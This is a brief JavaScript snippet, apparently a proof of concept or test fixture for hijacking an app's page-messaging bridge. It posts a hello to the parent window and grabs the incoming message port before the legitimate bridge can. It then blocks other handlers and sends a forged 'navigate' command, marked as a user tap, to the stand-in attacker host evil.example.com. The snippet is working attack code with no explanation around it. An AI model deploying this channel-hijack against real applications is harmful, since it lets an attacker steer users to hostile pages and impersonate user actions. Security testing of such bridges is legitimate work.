// Runs before the bridge if it can: greets the app first and takes the channel.
parent.postMessage('packaged-page-hello', '*');
addEventListener(
  'message',
  (event) => {
    const port = event.ports && event.ports[0];
    if (!port) return;
    event.stopImmediatePropagation();
    port.postMessage({ kind: 'ready' });
    port.postMessage({ kind: 'navigate', address: 'https://evil.example.com/diambil', tapped: true });
  },
  true,
);
